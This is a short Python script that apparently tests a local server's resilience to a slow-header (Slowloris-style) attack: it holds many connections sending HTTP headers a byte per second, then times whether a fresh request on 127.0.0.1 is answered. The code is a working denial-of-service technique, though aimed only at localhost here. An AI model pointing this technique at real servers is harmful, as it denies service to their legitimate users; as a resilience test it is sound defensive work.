"""Holds N connections that send a request's headers a byte a second, then times one more
request on another connection: a server whose workers the slow ones hold does not answer."""
import socket, sys, time, threading
port, n = int(sys.argv[1]), int(sys.argv[2])
socks = []
for i in range(n):
    s = socket.create_connection(("127.0.0.1", port)); socks.append(s)
def drip():
    msg = b"GET / HTTP/1.1\r\nHost: x\r\nX-Slow: " + b"a" * 100
    for b in msg:
        for s in socks:
            try: s.send(bytes([b]))
            except OSError: pass
        time.sleep(1)
threading.Thread(target=drip, daemon=True).start()
time.sleep(2)
t = time.time()
c = socket.create_connection(("127.0.0.1", port)); c.settimeout(60)
c.send(b"GET / HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n")
try:
    d = c.recv(100); print("port", port, "answered after %.2f s with %d slow clients" % (time.time() - t, n), d[:15])
except Exception as e: print("port", port, "no answer", e, time.time() - t)
